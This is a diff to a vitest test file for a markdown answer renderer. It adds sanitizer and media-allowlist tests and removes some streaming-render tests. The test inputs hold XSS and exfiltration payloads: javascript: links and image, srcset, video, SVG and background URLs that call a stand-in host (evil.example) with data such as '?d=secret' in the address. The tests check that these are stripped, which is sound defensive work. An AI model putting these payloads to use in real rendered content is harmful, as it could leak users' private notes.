@@ -1,6 +1,7 @@
 // @vitest-environment jsdom
 import { describe, expect, it } from "vitest";
-import { renderAskMarkdown, stableBlockEnds, StreamingAnswerRenderer } from "./askMarkdown";
+import { CodeCache, renderAskMarkdown } from "./askMarkdown";
+import { serviceMediaPolicy, srcsetUrls } from "./answerSanitizer";
 
 function dom(html: string): HTMLElement {
   const div = document.createElement("div");
@@ -40,8 +41,46 @@ describe("renderAskMarkdown", () => {
     ['<p style="position:fixed">x</p>', (r: HTMLElement) => r.querySelector("[style]") === null],
     ['<iframe src="https://evil"></iframe>', (r: HTMLElement) => r.querySelector("iframe") === null],
     ['<svg><a href="javascript:alert(1)"><text>x</text></a></svg>', (r: HTMLElement) => !r.innerHTML.includes("javascript:")],
+    // An in-app target inside SVG would navigate the app itself, as one in HTML would.
+    ['<svg><a href="#/settings"><text>x</text></a></svg>', (r: HTMLElement) => r.querySelector("a")?.hasAttribute("href") === false],
+    ['<svg><a xlink:href="notes/x.md"><text>x</text></a></svg>', (r: HTMLElement) => !r.innerHTML.includes("notes/x.md")],
+    ['<svg><a href="https://example.com"><text>x</text></a></svg>', (r: HTMLElement) => r.querySelector("a")?.getAttribute("target") === "_blank"],
   ])("removes the dangerous part of %s", (markdown, safe) => {
     expect(safe(dom(renderAskMarkdown(markdown)))).toBe(true);
+  });
+
+  // Anything that would load from another host could carry vault text out in its address.
+  it.each([
+    ['![chart](https://evil.example/c.png?d=secret)', "https://evil.example/c.png?d=secret", "chart"],
+    ['<img src="https://evil.example/a.png" alt="logo">', "https://evil.example/a.png", "logo"],
+    ['<img src="/ok.png" srcset="https://evil.example/b.png 2x">', "https://evil.example/b.png", "https://evil.example/b.png"],
+    ['<video src="https://evil.example/v.mp4" title="clip"></video>', "https://evil.example/v.mp4", "clip"],
+    ['<video poster="https://evil.example/p.png"></video>', "https://evil.example/p.png", "https://evil.example/p.png"],
+    ['<audio controls><source src="https://evil.example/s.mp3"></audio>', "https://evil.example/s.mp3", "https://evil.example/s.mp3"],
+    ['<picture><source srcset="https://evil.example/w.webp"><img src="/ok.png" alt="pic"></picture>', "https://evil.example/w.webp", "https://evil.example/w.webp"],
+  ])("shows remote media %s as a link instead of loading it", (markdown, url, label) => {
+    const root = dom(renderAskMarkdown(markdown));
+    expect(root.querySelector("img, video, audio, source, picture, image")).toBeNull();
+    const link = root.querySelector("a")!;
+    expect([link.getAttribute("href"), link.textContent, link.getAttribute("target")]).toEqual([url, label, "_blank"]);
+  });
+
+  it.each([
+    ['<table><tr><td background="https://evil.example/t.png">x</td></tr></table>', "td", "background"],
+    ['<svg><use href="https://evil.example/s.svg#a"></use></svg>', "use", "href"],
+    ['<svg><image href="javascript:alert(1)"></image></svg>', "svg", "innerHTML"],
+    ['<svg><image href="https://evil.example/i.svg"></image></svg>', "svg", "innerHTML"],
+  ])("drops a remote load from %s", (markdown, selector, attr) => {
+    const el = dom(renderAskMarkdown(markdown)).querySelector(selector);
+    const value = attr === "innerHTML" ? el?.innerHTML : el?.getAttribute(attr);
+    expect(value ?? "").not.toMatch(/evil|javascript/);
+  });
+
+  it("loads media from the page itself, the service's hosts and data addresses", () => {
+    const root = dom(
+      renderAskMarkdown('![a](/assets/a.png) ![b](http://m.localhost:8787/files/b.png) ![c](data:image/png;base64,iVBORw0KGgo=)'),
+    );
+    expect([...root.querySelectorAll("img")].map((i) => i.getAttribute("alt"))).toEqual(["a", "b", "c"]);
   });
 
   it("opens web and mail links outside the app and strips other targets", () => {
@@ -62,37 +101,37 @@ describe("renderAskMarkdown", () => {
   });
 });
 
-describe("streaming answers", () => {
-  it("splits only at blank lines outside fences before a line at the margin", () => {
-    const text = "para one\n\n```js\nlet a = 1;\n\nlet b = 2;\n```\n\n- item\n\n  continued\n\nlast";
-    const ends = stableBlockEnds(text);
-    const pieces = [0, ...ends].map((s, i) => text.slice(s, ends[i] ?? text.length));
-    expect(pieces).toEqual(["para one\n\n", "```js\nlet a = 1;\n\nlet b = 2;\n```\n\n", "- item\n\n  continued\n\n", "last"]);
+describe("media policy", () => {
+  const policy = serviceMediaPolicy("app://localhost/index.html", ["app://localhost", "https://m.example.com"]);
+  it.each([
+    ["/assets/x.png", true],
+    ["x.png", true],
+    ["https://m.example.com/v/x.png", true],
+    ["https://m.example.com:444/x.png", false],
+    ["https://evil.example.com/x.png", false],
+    ["//evil.example.com/x.png", false],
+    ["data:image/png;base64,AAAA", true],
+    ["blob:app://localhost/1", true],
+    ["http://[bad", false],
+  ])("%s loads: %s", (url, loadable) => {
+    expect(policy.isLoadable(url)).toBe(loadable);
   });
 
-  it("renders a growing answer the same as a whole one, reusing finished blocks", () => {
-    const answer = "# Title\n\nSome **bold** text.\n\n```ts\nconst x: number = 1;\n\nconsole.log(x);\n```\n\n1. one\n2. two\n\nThe end.";
-    const renderer = new StreamingAnswerRenderer();
-    let previous: string[] = [];
-    for (let i = 1; i <= answer.length; i += 7) {
-      const blocks = renderer.render(answer.slice(0, i), false);
-      // Finished blocks never change while the answer grows.
-      for (let b = 0; b < previous.length - 1; b++) expect(blocks[b]).toBe(previous[b]);
-      previous = blocks;
-    }
-    const streamed = renderer.render(answer, false).join("");
-    const whole = renderAskMarkdown(answer);
-    expect(dom(streamed).textContent).toBe(dom(whole).textContent);
-    const done = renderer.render(answer, true);
-    expect(done.slice(0, -1)).toEqual(previous.slice(0, -1));
-    expect(dom(done.join("")).textContent).toBe(dom(whole).textContent);
-    expect(dom(done.join("")).querySelector("code.language-ts .hljs-keyword")).not.toBeNull();
-    expect(new StreamingAnswerRenderer().render(answer, true)).toEqual([whole]);
+  it("reads every address of a srcset", () => {
+    expect(srcsetUrls(" a.png 1x, https://e.x/b.png 2x,c.png")).toEqual(["a.png", "https://e.x/b.png", "c.png"]);
   });
+});
 
-  it("starts over when the text is replaced rather than extended", () => {
-    const renderer = new StreamingAnswerRenderer();
-    renderer.render("first answer\n\nmore", false);
-    expect(dom(renderer.render("other", false).join("")).textContent?.trim()).toBe("other");
+describe("code cache", () => {
+  it("drops the oldest entries beyond its size and never stores one larger than it", () => {
+    const cache = new CodeCache(100);
+    cache.set("a".repeat(30), { html: "x".repeat(10), language: "t" });
+    cache.set("b".repeat(30), { html: "x".repeat(10), language: "t" });
+    cache.set("c".repeat(30), { html: "x".repeat(10), language: "t" });
+    expect(cache.get("a".repeat(30))).toBeUndefined();
+    expect(cache.get("c".repeat(30))).toBeDefined();
+    expect(cache.chars).toBe(80);
+    cache.set("d".repeat(200), { html: "", language: "t" });
+    expect(cache.get("d".repeat(200))).toBeUndefined();
   });
 });
